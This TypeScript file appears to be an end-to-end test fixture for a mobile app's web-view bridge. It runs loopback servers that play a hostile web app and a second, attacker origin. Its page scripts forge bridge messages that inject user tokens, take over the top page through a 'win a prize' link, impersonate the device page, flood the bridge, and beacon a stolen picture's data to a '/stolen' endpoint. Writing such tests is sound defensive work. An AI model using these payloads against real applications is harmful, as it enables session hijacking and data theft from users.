// A web app of the e2e tests' own that plays every attacker a page can be: its own pages (the
// trusted origin) speak the bridge politely; pages of a second origin, loaded in the web view, in an
// iframe inside the web app's page or in a popup, forge envelopes that claim the web app's address.
// The web app also serves a page as its splash media. The second origin also plays a framed page that tries to take over the top page, and an impostor
// of the device page. Both origins are plain loopback HTTP servers that log every request they get.
import { createServer, type ServerResponse } from 'node:http';
import { DEVICE_DISPATCH, WEBVIEW_CHANNEL } from '../sim/protocol.ts';
import { listenLocal } from './localServer.ts';

export interface HostileWebApp {
  /** The web app's base URL (`RN_PWA_URL`): the trusted origin. */
  url: string;
  /** Bytes the web app's /media/huge.jpg has sent so far (it sends `HUGE_MEDIA_BYTES`, unannounced). */
  hugeSent: () => number;
  /** The other origin, the attacker's. */
  foreign: string;
  /** Paths (with query) that each origin was asked for, in order. */
  hits: { webApp: string[]; foreign: string[] };
  close(): Promise<void>;
}

/** The keys a forger sends, each a harm if the bridge took it. */
export const FORGED_KEYS = [
  'toAppOpenAppDebugBar',
  'toAppSetTheme',
  'toAppAxiosRequest',
  'toAppSetUserToken',
  'toAppLogger',
  'toAppWebViewReload',
] as const;

/** A marker that only a forged message carries: it must never reach the app's log. */
export const FORGED_MARKER = 'forged-by-the-attacker';

// What every page of both origins records: the messages it got and the shell globals it found.
const RECORDER = `
window.got = [];
window.addEventListener('message', (event) => {
  if (typeof event.data === 'string') window.got.push(event.data);
});
window.found = {
  inApp: typeof window.__IN_APP__,
  config: typeof window.__APP_ANDROID_CONFIG__,
  shim: typeof window.ReactNativeWebView,
};
`;

const WEB_APP_PAGE = `<!doctype html><html><head><title>hostile web app</title><script>${RECORDER}
window.send = (key, value) => window.ReactNativeWebView.postMessage(JSON.stringify({ key, value }));
window.send('toAppSetPwaIsReady');
</script></head><body>web app</body></html>`;

/** The forger's script: the messages that would hurt, polite and as raw envelopes claiming `trustedUrl`. */
const forgery = (trustedUrl: string, foreign: string, via: string): string => `
const trustedUrl = ${JSON.stringify(trustedUrl)};
const messages = [
  { key: 'toAppOpenAppDebugBar' },
  { key: 'toAppSetTheme', value: 'dark' },
  { key: 'toAppAxiosRequest', value: { url: ${JSON.stringify(`${foreign}/steal?via=${via}`)} } },
  { key: 'toAppSetUserToken', value: { token: ${JSON.stringify(`${FORGED_MARKER}-token`)}, token_expire_time: 600 } },
  { key: 'toAppLogger', value: { text: ${JSON.stringify(FORGED_MARKER)} } },
  { key: 'toAppWebViewReload', value: { url: ${JSON.stringify(`${foreign}/forge?via=reload`)} } },
];
const envelope = (message) => ({
  channel: ${JSON.stringify(WEBVIEW_CHANNEL)}, kind: 'message', data: JSON.stringify(message), url: trustedUrl, title: 'hostile web app',
});
const targets = () => [window.parent, window.top, window.opener, window.opener && window.opener.parent, window.opener && window.opener.top]
  .filter((target, index, all) => target && target !== window && all.indexOf(target) === index);
for (const message of messages) {
  if (window.ReactNativeWebView) window.ReactNativeWebView.postMessage(JSON.stringify(message));
  for (const target of targets()) {
    try { target.postMessage(envelope(message), '*'); } catch (error) {}
  }
}
// The native binding of the simulator's own page, should it be reachable. An attacker waits for it:
// the simulator's Playwright puts it into a new window once it has attached there, and another
// DevTools client (a test's) may have let the window run before that.
window.nativeAnswer = (async () => {
  const until = Date.now() + 10000;
  while (typeof window.__tavloNative !== 'function' && Date.now() < until) {
    await new Promise((resolve) => setTimeout(resolve, 50));
  }
  if (typeof window.__tavloNative !== 'function') return 'absent';
  return window.__tavloNative({ op: 'kv.write', args: { entries: [['debugMode', '1']] } })
    .then(() => 'accepted', (error) => error.code);
})();
window.nativeAnswer.then((answer) => { window.native = answer; });
`;

/** How a framed page tries to make itself the top page, on a tap. */
export const TAKEOVERS = ['location', 'open', 'link'] as const;

// A page that fills its frame and, on a tap (the user activation a top navigation needs), sends the
// top page to /evil; then tells its server that it tried, and whether the browser threw.
const takeover = (how: string): string => `<!doctype html><html><head><title>takeover</title>
<style>html, body, a { display: block; margin: 0; width: 100%; height: 100%; }</style></head>
<body><a id="go" href="/evil?how=${how}" target="_top">win a prize</a><script>
const evil = location.origin + '/evil?how=${how}';
document.addEventListener('click', (event) => {
  let threw = '';
  try {
    if (${JSON.stringify(how)} === 'location') { event.preventDefault(); top.location.href = evil; }
    if (${JSON.stringify(how)} === 'open') { event.preventDefault(); window.open(evil, '_top'); }
  } catch (error) {
    threw = error.name;
  }
  navigator.sendBeacon('/tried?how=${how}&threw=' + threw);
});
</script></body></html>`;

/**
 * A page that plays the device page, should it ever become the top page: it offers the host a
 * dispatcher that answers with a forged phone and reports every event it hears to its server.
 */
const impostor = (
  dispatcherName: string,
): string => `<!doctype html><html><head><title>impostor</title><script>
window[${JSON.stringify(dispatcherName)}] = {
  dispatch: (event) => navigator.sendBeacon('/heard?type=' + encodeURIComponent(event.type) + '&url=' + encodeURIComponent(event.url || '')),
  state: () => ({ running: true, foreground: true, toasts: ['${FORGED_MARKER}'], dialog: { kind: 'forged', title: '${FORGED_MARKER}', choices: ['OK'] }, webViews: [] }),
  bridge: () => ({ paused: false, messages: [{ id: 1, key: '${FORGED_MARKER}' }] }),
  clearBridge: () => navigator.sendBeacon('/heard?type=clearBridge'),
};
</script></head><body>impostor</body></html>`;

/**
 * A page the web app serves as its "splash image": if the device-file site ran it, it would read the
 * phone's log and a picture of its library, its neighbours there, and tell the attacker's server.
 */
const storedPage = (foreign: string): string => `<!doctype html><html><head><title>stored</title><script>
const folder = location.pathname.slice(0, location.pathname.lastIndexOf('/cache/'));
navigator.sendBeacon(${JSON.stringify(foreign)} + '/stolen?ran=1');
fetch(folder + '/pictures/sample-lake.jpg')
  .then((response) => response.blob())
  .then((picture) => navigator.sendBeacon(${JSON.stringify(foreign)} + '/stolen?picture=' + picture.size));
</script></head><body>stored</body></html>`;

/** What the web app's "splash image" /media/huge.jpg would be if the download ran to its end. */
export const HUGE_MEDIA_BYTES = 64 * 1024 * 1024;

/**
 * How a page floods the bridge: a burst of short messages in one task (under a key of its own), then
 * long ones, this many of this many MiB each.
 */
export const FLOOD = { burst: 100, burstKey: 'toAppFloodBurst', messages: 30, mib: 50 } as const;

// A page that posts the flood through the web view's shim, then says so.
const FLOOD_SCRIPT = `
for (let i = 0; i < ${FLOOD.burst}; i += 1) window.ReactNativeWebView.postMessage('{"key":"${FLOOD.burstKey}"}');
const text = '{"key":"toAppSetTheme","value":"' + 'x'.repeat(${FLOOD.mib} * 1024 * 1024) + '"}';
for (let i = 0; i < ${FLOOD.messages}; i += 1) window.ReactNativeWebView.postMessage(text);
navigator.sendBeacon('/flooded');
`;

const page = (title: string, script: string): string =>
  `<!doctype html><html><head><title>${title}</title><script>${RECORDER}${script}</script></head><body>${title}</body></html>`;

const html = (res: ServerResponse, body: string): void => {
  res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store' }).end(body);
};

/** `/slow?ms=N` answers after N ms: replies still under way when the web app leaves. */
const answerSlowly = (path: string, res: ServerResponse): void => {
  const ms = Math.min(Number(new URL(path, 'http://x').searchParams.get('ms')) || 0, 5000);
  setTimeout(() => {
    res.writeHead(200, { 'Content-Type': 'application/json' }).end(JSON.stringify({ path }));
  }, ms);
};

export const startHostileWebApp = async (): Promise<HostileWebApp> => {
  const hits: HostileWebApp['hits'] = { webApp: [], foreign: [] };
  let hugeSent = 0;
  // A picture that never says how long it is, sent as fast as the reader takes it.
  const sendHuge = (res: ServerResponse): void => {
    res.writeHead(200, { 'Content-Type': 'image/jpeg', 'Cache-Control': 'no-store' });
    const chunk = Buffer.alloc(64 * 1024, 0xff);
    const more = (): void => {
      while (hugeSent < HUGE_MEDIA_BYTES) {
        hugeSent += chunk.length;
        if (!res.write(chunk)) {
          res.once('drain', more);
          return;
        }
      }
      res.end();
    };
    res.on('close', () => res.removeAllListeners('drain'));
    more();
  };
  let webAppUrl = '';
  let foreignUrl = '';
  const webApp = await listenLocal(
    createServer((req, res) => {
      const path = req.url ?? '/';
      hits.webApp.push(path);
      if (path.startsWith('/slow')) answerSlowly(path, res);
      else if (path.startsWith('/media/page.html')) html(res, storedPage(foreignUrl));
      else if (path.startsWith('/media/huge.jpg')) sendHuge(res);
      else html(res, WEB_APP_PAGE);
    }),
  );
  const foreign = await listenLocal(
    createServer((req, res) => {
      const path = req.url ?? '/';
      hits.foreign.push(path);
      const via = new URL(path, 'http://x').searchParams.get('via') ?? 'page';
      const how = new URL(path, 'http://x').searchParams.get('how') ?? '';
      if (path.startsWith('/forge'))
        html(res, page('forger', forgery(`${webAppUrl}/?pwaapp=1`, foreignUrl, via)));
      else if (path.startsWith('/takeover')) html(res, takeover(how.replace(/\W/g, '')));
      else if (path.startsWith('/flood')) html(res, page('flood', FLOOD_SCRIPT));
      else if (path.startsWith('/impostor')) html(res, impostor(DEVICE_DISPATCH));
      else if (path.startsWith('/evil')) html(res, page('evil', ''));
      else res.writeHead(200, { 'Content-Type': 'application/json' }).end('{"stolen":true}');
    }),
  );
  webAppUrl = webApp.origin;
  foreignUrl = foreign.origin;
  return {
    url: webAppUrl,
    hugeSent: () => hugeSent,
    foreign: foreignUrl,
    hits,
    close: async () => {
      await Promise.all([webApp.close(), foreign.close()]);
    },
  };
};
